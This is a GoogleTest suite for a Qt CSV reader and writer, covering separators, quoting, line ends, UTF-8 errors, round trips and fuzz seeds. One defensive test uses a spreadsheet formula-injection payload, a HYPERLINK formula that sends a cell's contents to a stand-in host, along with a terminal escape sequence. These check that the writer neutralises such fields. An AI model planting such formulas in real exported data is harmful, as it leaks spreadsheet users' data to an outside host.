/*
 * Tests the CSV reader and writer. ReadCsv turns UTF-8 bytes into rows of fields, each with the
 * line it starts on, or fails with a CsvError naming the line. WriteCsv turns rows of strings back
 * into bytes. The reader picks the separator from the first line that decides it, accepts every
 * kind of line end, turns quoted line breaks into LF, and strips apostrophes that guard
 * formula-like fields; the writer adds those apostrophes and replaces control characters.
 * Round-trip tests and the fuzz corpus tie the two together by checking that reading what was
 * written gives the fields back.
 */
#include "core/CsvFile.h"

#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QStringDecoder>

#include <gtest/gtest.h>

#include <string_view>

using namespace std::string_view_literals;

namespace {

// One expected row: the 1-based line it starts on, plus its fields as UTF-8 literals.
struct ExpectedRow {
    int line;
    std::vector<const char*> fields; // UTF-8
};

QByteArray bytesOf(std::string_view text)
{
    // Uses the view's exact length, so literals built with the sv suffix keep everything after an
    // embedded NUL.
    return QByteArray(text.data(), static_cast<qsizetype>(text.size()));
}

QStringList fieldsOf(const std::vector<const char*>& fields)
{
    QStringList list;
    for (const char* field : fields) {
        // QString::fromUtf8 would drop a leading byte order mark, which one case expects to see.
        QStringDecoder decoder(QStringDecoder::Utf8, QStringDecoder::Flag::ConvertInitialBom);
        // Each field gets its own decoder, so no decoder state carries from one field into the
        // next.
        list.append(decoder.decode(QByteArrayView(field)));
    }
    return list;
}

std::string show(const QStringList& fields)
{
    // Joins with | so fields stay visible in failure output.
    return ('[' + fields.join(QStringLiteral("|")) + ']').toStdString();
}

std::vector<QStringList> fieldsOnly(const std::vector<CsvRow>& rows)
{
    // Drops the line numbers so rows can be compared as plain lists.
    std::vector<QStringList> fields;
    for (const CsvRow& row : rows)
        fields.push_back(row.fields);
    return fields;
}

// The rows as they come back from a file written of them: control characters other than tab and
// line breaks as U+FFFD.
std::vector<QStringList> asWritten(std::vector<QStringList> rows)
{
    for (QStringList& row : rows) {
        for (QString& field : row) {
            for (QChar& c : field) {
                // Rows passed here come from ReadCsv, which turns every line break in a field into
                // LF, so only tab and LF need to be exempted.
                if (c.category() == QChar::Other_Control && c != u'\t' && c != u'\n')
                    c = QChar::ReplacementCharacter;
            }
        }
    }
    return rows;
}

} // namespace

TEST(CsvFile, ReadsRowsWithTheirFieldsAndStartingLines)
{
    struct Case {
        const char* name;
        std::string_view bytes;
        std::vector<ExpectedRow> rows;
    };
    const Case cases[] = {
        {"comma, Unix line ends",
         "Name,First name\nSmith,John\n",
         {{1, {"Name", "First name"}}, {2, {"Smith", "John"}}}},
        {"semicolon keeps commas in fields",
         "Name;Notes\r\nMüller;Jürgen, elder\r\n",
         {{1, {"Name", "Notes"}}, {2, {"Müller", "Jürgen, elder"}}}},
        {"comma keeps semicolons in fields", "Smith,a;b\n", {{1, {"Smith", "a;b"}}}},
        {"the first separator on the line decides",
         "Name;First,Middle\nA;B,C\n",
         {{1, {"Name", "First,Middle"}}, {2, {"A", "B,C"}}}},
        {"separators in quotes and empty lines do not decide",
         "\n \t\n;;;\n\"Smith, John\";Elder\n",
         {{4, {"Smith, John", "Elder"}}}},
        {"comma when the first line has no separator",
         "Names\nSmith;John,Jr\n",
         {{1, {"Names"}}, {2, {"Smith;John", "Jr"}}}},
        {"quoted line breaks of every kind become LF",
         "\"one\r\ntwo\rthree\nfour\",x\r\nnext,row\r\n",
         {{1, {"one\ntwo\nthree\nfour", "x"}}, {5, {"next", "row"}}}},
        {"quoted separators and doubled quotes",
         "\"Smith, John\",\"a;b\",\"He said \"\"hi\"\"\",\"\"\"\"\n",
         {{1, {"Smith, John", "a;b", "He said \"hi\"", "\""}}}},
        {"byte order mark is dropped", "\xEF\xBB\xBFZoë,Αλέξης\n", {{1, {"Zoë", "Αλέξης"}}}},
        {"empty lines are skipped but counted",
         "\n   \n\t,  ,\n,,,\nSmith,John\n\n\r\n;\n",
         {{5, {"Smith", "John"}}, {8, {";"}}}},
        {"Windows line ends", "a,b\r\nc,d\r\n", {{1, {"a", "b"}}, {2, {"c", "d"}}}},
        {"old Mac line ends", "a,b\rc,d\r", {{1, {"a", "b"}}, {2, {"c", "d"}}}},
        {"mixed line ends", "a\r\n\r\nb\rc\n\rd", {{1, {"a"}}, {3, {"b"}}, {4, {"c"}}, {6, {"d"}}}},
        {"last line without a line end", "a,b\nc,d", {{1, {"a", "b"}}, {2, {"c", "d"}}}},
        {"unquoted fields are trimmed, quoted ones kept",
         "  Smith \t,\t John  ,  \"  Zoë \t\"  ,\" \"\n",
         {{1, {"Smith", "John", "  Zoë \t", " "}}}},
        {"names in other scripts", "Світлана,عائشة\nJürgen;Zoë\n", {{1, {"Світлана", "عائشة"}}, {2, {"Jürgen;Zoë"}}}},
        {"rows keep their own number of fields",
         "a,b,c\nd\ne,\n,f\n",
         {{1, {"a", "b", "c"}}, {2, {"d"}}, {3, {"e", ""}}, {4, {"", "f"}}}},
        {"quoted empty fields make a row", "\"\"\n\"\",\"\"\n", {{1, {""}}, {2, {"", ""}}}},
        {"a quote inside an unquoted field is kept", "5\" disk,Zoë \"Z\"\n", {{1, {"5\" disk", "Zoë \"Z\""}}}},
        {"a second byte order mark is text", "\xEF\xBB\xBF\xEF\xBB\xBFx\n", {{1, {"\xEF\xBB\xBFx"}}}},
        {"tab-separated",
         "Name\tNotes\nSmith, John\tElder; 2nd\n",
         {{1, {"Name", "Notes"}}, {2, {"Smith, John", "Elder; 2nd"}}}},
        {"a tab between two fields decides before a later comma",
         "Group 1\tAbel, Ann\n\tx\n",
         {{1, {"Group 1", "Abel, Ann"}}, {2, {"", "x"}}}},
        {"tab-separated fields lose their spaces, and empty ones count",
         " a \t\t\"b\tc\" \t\n",
         {{1, {"a", "", "b\tc", ""}}}},
        {"tabs at the line's ends pad a comma-separated line", "\tSmith,John\t\n", {{1, {"Smith", "John"}}}},
        {"a tab alone on the first line pads its one field",
         "Name\t\nSmith\tJohn\n",
         {{1, {"Name"}}, {2, {"Smith\tJohn"}}}},
        {"an apostrophe guarding a formula is taken off",
         "'=1+1,'+44,'-5,'@SUM(A1),\"'\tx\",\"'\ny\",''=x\n",
         {{1, {"=1+1", "+44", "-5", "@SUM(A1)", "\tx", "\ny", "'=x"}}}},
        {"other apostrophes stay", "'t Hart,O'Neill,'plain,',''\n", {{1, {"'t Hart", "O'Neill", "'plain", "'", "''"}}}},
        {"nothing at all", "", {}},
        {"only a byte order mark and line ends", "\xEF\xBB\xBF\r\n\n\r", {}},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        CsvError error;
        // Input with no rows gives an empty vector, not a failure, as the last two cases show.
        const std::optional<std::vector<CsvRow>> rows = ReadCsv(bytesOf(c.bytes), &error);
        ASSERT_TRUE(rows.has_value()) << error.message.toStdString();
        ASSERT_EQ(rows->size(), c.rows.size());
        for (size_t i = 0; i < c.rows.size(); ++i) {
            EXPECT_EQ((*rows)[i].line, c.rows[i].line) << "row " << i;
            EXPECT_EQ((*rows)[i].fields, fieldsOf(c.rows[i].fields)) << "row " << i << ": " << show((*rows)[i].fields);
        }
    }
}

TEST(CsvFile, RefusesMalformedFilesNamingTheLine)
{
    enum class Problem { Unclosed, AfterQuote, NotText };
    struct Case {
        const char* name;
        std::string_view bytes;
        Problem problem;
        int line;
    };
    const Case cases[] = {
        {"quote never closed", "\"Smith,John\n", Problem::Unclosed, 1},
        {"quote never closed names the line it opened on", "a,b\nc,\"open\nmore\r\nlines", Problem::Unclosed, 2},
        {"quote never closed after empty lines", "\r\n\r\n  \"x", Problem::Unclosed, 3},
        {"text after a closing quote", "\"Smith\"x,John\n", Problem::AfterQuote, 1},
        {"text after a closing quote that ends a multi-line field", "a\n\"two\nlines\" x,b\n", Problem::AfterQuote, 3},
        {"two quoted pieces in one field", "ok\n\"a\"\"b\" \"c\"\n", Problem::AfterQuote, 2},
        {"Latin-1 instead of UTF-8",
         "Name\rM\xFC"
         "ller\n",
         Problem::NotText, 2},
        {"a stray continuation byte", "a\n\x80\n", Problem::NotText, 2},
        {"a sequence cut short before the line end", "Zo\xC3\nx\n", Problem::NotText, 1},
        {"a sequence cut short at the end", "ok\r\nok\r\nZo\xC3", Problem::NotText, 3},
        {"an overlong form", "a\n\xC0\xAF\n", Problem::NotText, 2},
        {"an overlong three-byte form", "\xE0\x80\xAF", Problem::NotText, 1},
        {"an encoded surrogate", "a\nb\n\xED\xA0\x80\n", Problem::NotText, 3},
        {"beyond U+10FFFF", "\xF4\x90\x80\x80", Problem::NotText, 1},
        {"bad text inside a quoted field", "\"a\nb\xFF\"\n", Problem::NotText, 2},
        {"a NUL byte", "a,b\nc\0d\n"sv, Problem::NotText, 2},
        {"UTF-16 read as bytes", "N\0a\0m\0e\0\n\0"sv, Problem::NotText, 1},
        {"bad text wins over a later quote problem", "\"open\n\xFF", Problem::NotText, 2},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        CsvError error;
        EXPECT_FALSE(ReadCsv(bytesOf(c.bytes), &error).has_value());
        EXPECT_EQ(error.line, c.line);
        // Every message includes the line number as digits.
        EXPECT_TRUE(error.message.contains(QString::number(c.line))) << error.message.toStdString();
        switch (c.problem) {
        case Problem::Unclosed:
            EXPECT_TRUE(error.message.contains(QStringLiteral("never closed"))) << error.message.toStdString();
            break;
        case Problem::AfterQuote:
            EXPECT_TRUE(error.message.contains(QStringLiteral("after its closing"))) << error.message.toStdString();
            break;
        case Problem::NotText:
            EXPECT_TRUE(error.message.contains(QStringLiteral("not UTF-8"))) << error.message.toStdString();
            break;
        }
    }
    // A null error pointer is accepted, and failure still shows as an empty optional.
    EXPECT_FALSE(ReadCsv(QByteArray("\"x"), nullptr).has_value()) << "the error is optional";
}

TEST(CsvFile, WritesCommaSeparatedUtf8WithCrLfAndQuotesOnlyWhereNeeded)
{
    const std::vector<QStringList> rows = {
        {QStringLiteral("Smith"), QString::fromUtf8("Zoë"), QString(), QStringLiteral("a b")},
        {QStringLiteral("x,y"), QStringLiteral("say \"hi\""), QStringLiteral("two\r\nlines"), QStringLiteral(" pad")},
        {QString()},
        {},
    };
    // Quotes appear only for a separator, a quote, a line break or edge spaces. A CRLF inside a
    // field is written as LF. An empty field is bare unless it is a row's only field, where ""
    // keeps the line from being skipped as empty. An empty row is just CRLF.
    EXPECT_EQ(WriteCsv(rows), QByteArray("Smith,Zo\xC3\xAB,,a b\r\n"
                                         "\"x,y\",\"say \"\"hi\"\"\",\"two\nlines\",\" pad\"\r\n"
                                         "\"\"\r\n"
                                         "\r\n"));
    // No rows give no bytes at all, not even a line end.
    EXPECT_EQ(WriteCsv({}), QByteArray());
}

TEST(CsvFile, WhatASpreadsheetWouldRunOrATerminalObeyIsNotWrittenRaw)
{
    struct Case {
        QString field;
        QByteArray written;
    };
    // A field starting with =, +, -, @, a tab or a line break gets a leading apostrophe, as does
    // one starting with an apostrophe before such a character. The reader strips exactly that one
    // apostrophe. A control character is replaced before the guard is checked, so "\x01=1" starts
    // with the replacement character and gets no apostrophe.
    const Case cases[] = {
        {QStringLiteral("=HYPERLINK(\"https://x.example/?\"&A1,\"Smith\")"),
         "\"'=HYPERLINK(\"\"https://x.example/?\"\"&A1,\"\"Smith\"\")\""},
        {QStringLiteral("+44 20"), "'+44 20"},
        {QStringLiteral("-Smith"), "'-Smith"},
        {QStringLiteral("@SUM(A1)"), "'@SUM(A1)"},
        {QStringLiteral("\t=1"), "\"'\t=1\""},
        {QStringLiteral("\r=1"), "\"'\n=1\""},
        {QStringLiteral("'=1"), "''=1"},
        {QStringLiteral("'t Hart"), "'t Hart"},
        {QStringLiteral("Smith-Jones"), "Smith-Jones"},
        {QStringLiteral("in\x1B[31mred"), "in\xEF\xBF\xBD[31mred"},
        {QStringLiteral("bell\x07, del\x7F, next line\u0085"),
         "\"bell\xEF\xBF\xBD, del\xEF\xBF\xBD, next line\xEF\xBF\xBD\""},
        {QStringLiteral("\x01=1"), "\xEF\xBF\xBD=1"},
        {QStringLiteral("tab\tinside"), "\"tab\tinside\""},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.field.toStdString());
        // Each field is written as a one-field row, so the expected bytes end in a single CRLF.
        EXPECT_EQ(WriteCsv({{c.field}}), c.written + "\r\n");
    }
}

TEST(CsvFile, WhatIsWrittenIsReadBackUnchanged)
{
    // A field-leading byte order mark must be written so that it is not dropped; the reader drops
    // one only at the very start of the file. Rows made only of empty fields must not read back as
    // skipped empty lines.
    const std::vector<QStringList> rows = {
        {QChar(0xFEFF) + QStringLiteral("starts with a byte order mark"), QStringLiteral("x")},
        {QStringLiteral("a;b"), QStringLiteral("c,d")},
        {QStringLiteral("Smith, John"), QString::fromUtf8("Zoë"), QString::fromUtf8("Jürgen")},
        {QStringLiteral("\"quoted\""), QStringLiteral("\""), QStringLiteral("\"\""), QStringLiteral("5\" disk")},
        {QStringLiteral(" lead"), QStringLiteral("trail\t"), QStringLiteral("  "), QStringLiteral("in side")},
        {QString()},
        {QString(), QString()},
        {QString(), QStringLiteral("x"), QString()},
        {QStringLiteral("multi\nline"), QString::fromUtf8("Αλέξης"), QStringLiteral("\n")},
        {QString::fromUtf8("Світлана"), QString::fromUtf8("عائشة")},
        {QStringLiteral(",")},
        {QStringLiteral(";")},
        {QStringLiteral("=1+1"), QStringLiteral("+1"), QStringLiteral("-1"), QStringLiteral("@A1"),
         QStringLiteral("\tx"), QStringLiteral("\nx")},
        {QStringLiteral("'=1"), QStringLiteral("''-1"), QStringLiteral("'t Hart"), QStringLiteral("'"),
         QStringLiteral("a\tb")},
        {QStringLiteral("last")},
    };
    CsvError error;
    const std::optional<std::vector<CsvRow>> read = ReadCsv(WriteCsv(rows), &error);
    ASSERT_TRUE(read.has_value()) << error.message.toStdString();
    EXPECT_EQ(fieldsOnly(*read), rows);

    // A first row of one field with a semicolon must not make the file read as semicolon-separated.
    const std::vector<QStringList> semicolonFirst = {{QStringLiteral("a;b")},
                                                     {QStringLiteral("c"), QStringLiteral("d")}};
    // value() throws if reading fails, and that fails the test.
    EXPECT_EQ(fieldsOnly(ReadCsv(WriteCsv(semicolonFirst), nullptr).value()), semicolonFirst);
    // Nor one with a tab tab-separated.
    const std::vector<QStringList> tabFirst = {{QStringLiteral("a\tb")}, {QStringLiteral("c"), QStringLiteral("d")}};
    EXPECT_EQ(fieldsOnly(ReadCsv(WriteCsv(tabFirst), nullptr).value()), tabFirst);
}

TEST(CsvFile, ATenMegabyteFileIsReadWhole)
{
    // Long quoted fields full of doubled quotes and line breaks, and many short rows (how fast they
    // are read is measured in bench/csv_bench).
    const QByteArray row = "\"Name \"\"Nick\"\" Smith\nsecond line\",Zo\xC3\xAB,  plain  \r\n";
    // Short rows each span two lines because of their quoted line break. A single quoted field
    // then opens and runs past 10 MiB of escaped-quote lines before it closes, and the last row
    // follows.
    QByteArray text;
    text.reserve(11 * 1024 * 1024);
    while (text.size() < 5 * 1024 * 1024)
        text += row;
    // This count is exact because the first loop only ever adds whole rows.
    const qsizetype shortRows = text.size() / row.size();
    text += '"';
    while (text.size() < 10 * 1024 * 1024)
        text += "ab\"\"cd\r\n";
    text += "\"\r\nend";

    const std::optional<std::vector<CsvRow>> rows = ReadCsv(text, nullptr);
    ASSERT_TRUE(rows.has_value());
    ASSERT_EQ(static_cast<qsizetype>(rows->size()), shortRows + 2);
    EXPECT_EQ(rows->front().fields, (QStringList{QStringLiteral("Name \"Nick\" Smith\nsecond line"),
                                                 QString::fromUtf8("Zoë"), QStringLiteral("plain")}));
    EXPECT_EQ((*rows)[shortRows].line, 2 * shortRows + 1);
    // The doubled quotes turn into single quotes and each CRLF turns into LF.
    EXPECT_TRUE((*rows)[shortRows].fields.front().startsWith(QStringLiteral("ab\"cd\nab\"cd\n")));
    EXPECT_EQ(rows->back().fields, QStringList{QStringLiteral("end")});
}

TEST(CsvFile, TheFuzzSeedsAndEveryFindingAreReadWithoutHarm)
{
    int files = 0;
    for (const char* folder : {"corpus/csv_reader", "regressions/csv_reader"}) {
        QDir dir(QStringLiteral(FUZZ_DIR "/") + QString::fromLatin1(folder));
        for (const QFileInfo& info : dir.entryInfoList(QDir::Files)) {
            SCOPED_TRACE(info.fileName().toStdString());
            QFile file(info.filePath());
            ASSERT_TRUE(file.open(QIODevice::ReadOnly));
            ++files;
            CsvError error;
            const std::optional<std::vector<CsvRow>> rows = ReadCsv(file.readAll(), &error);
            // A file that fails must still give a usable error: a line of at least 1, with that
            // number in the message.
            if (!rows) {
                EXPECT_GE(error.line, 1);
                EXPECT_TRUE(error.message.contains(QString::number(error.line)));
                continue;
            }
            // Every row read from a fuzz file must survive a write and a second read, apart from
            // the control characters the writer replaces.
            const std::optional<std::vector<CsvRow>> again = ReadCsv(WriteCsv(fieldsOnly(*rows)), nullptr);
            ASSERT_TRUE(again.has_value());
            EXPECT_EQ(fieldsOnly(*again), asWritten(fieldsOnly(*rows)));
        }
    }
    // Keeps the test from passing when no files were found.
    EXPECT_GT(files, 0) << "the seeds are in " FUZZ_DIR;
}
